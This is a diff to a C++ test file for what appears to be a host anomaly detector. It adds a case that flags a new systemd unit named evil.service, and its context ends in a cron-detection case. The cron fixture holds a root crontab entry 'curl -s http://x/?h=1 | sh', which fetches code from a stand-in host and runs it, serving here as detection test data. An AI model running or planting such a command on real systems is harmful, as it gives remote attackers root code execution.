@@ -58,6 +58,13 @@ const Case kCases[] = {
      R"({"path":"/etc/passwd","sha256":"ddd","mod_time":"2026-03-02T10:00:00Z","size":9}]})",
      "Config changed: /etc/hosts",
      R"({"files":{"/etc/hosts":"ccc","/etc/passwd":"bbb"},"volatile_files":{}})"},
+    {"new_file: the path with its hash", "filesystem", &detectFilesystemAnomalies,
+     R"({"files":{"/etc/hosts":"aaa"},"volatile_files":{}})",
+     R"({"files":[{"path":"/etc/systemd/system/evil.service","sha256":"eee","mod_time":"2026-03-02T10:00:00Z","size":9},)"
+     R"({"path":"/etc/systemd/system/other.service","sha256":"fff","mod_time":"2026-03-02T10:00:00Z","size":9},)"
+     R"({"path":"/etc/hosts","sha256":"ccc","mod_time":"2026-03-02T10:00:00Z","size":9}]})",
+     "New file: /etc/systemd/system/evil.service",
+     R"({"files":{"/etc/hosts":"aaa","/etc/systemd/system/evil.service":"eee"},"volatile_files":{}})"},
     {"new_cron_job: the entry key", "cron", &detectCronAnomalies,
      R"({"entries":{"cron|0 3 * * *|/usr/local/bin/backup.sh":true}})",
      R"({"entries":[{"type":"cron","schedule":"*/5 * * * *","command":"curl -s http://x/?h=1 | sh","user":"root","source":"/etc/crontab"},)"
